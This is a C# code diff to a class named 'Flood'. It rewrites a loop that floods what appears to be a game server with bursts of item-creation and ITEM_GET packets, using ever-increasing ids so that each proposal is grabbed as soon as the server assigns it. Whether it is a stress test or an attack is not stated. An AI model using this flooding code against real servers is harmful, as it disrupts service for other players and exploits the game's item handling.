@@ -245,16 +245,24 @@ internal sealed class Flood : IDisposable
             BinaryPrimitives.WriteInt32LittleEndian(p.AsSpan(4), 1);
             BinaryPrimitives.WriteSingleLittleEndian(p.AsSpan(8), 8f);
         });
-        var burst = new List<byte>();
-        for (int i = 1; i <= 200; i++)
-        {
-            burst.AddRange(make);
-            burst.AddRange(Frame(PACKET.ITEM_GET, 4, p => BinaryPrimitives.WriteInt32LittleEndian(p, i)));
-        }
-        var bytes = burst.ToArray();
+        // Each proposal is taken at once by the id the server gives it (ids count from 1 in the room).
+        var get = Frame(PACKET.ITEM_GET, 4, _ => { });
+        var burst = new byte[200 * (make.Length + get.Length)];
+        int nextId = 1;
         try
         {
-            while (!_stop) Interlocked.Add(ref _bytesSent, flooder.Send(bytes));
+            while (!_stop)
+            {
+                for (int i = 0, at = 0; i < 200; i++)
+                {
+                    make.CopyTo(burst, at);
+                    at += make.Length;
+                    BinaryPrimitives.WriteInt32LittleEndian(get.AsSpan(BattleFrame.HeaderSize), nextId++);
+                    get.CopyTo(burst, at);
+                    at += get.Length;
+                }
+                Interlocked.Add(ref _bytesSent, flooder.Send(burst));
+            }
         }
         catch (SocketException)
         {
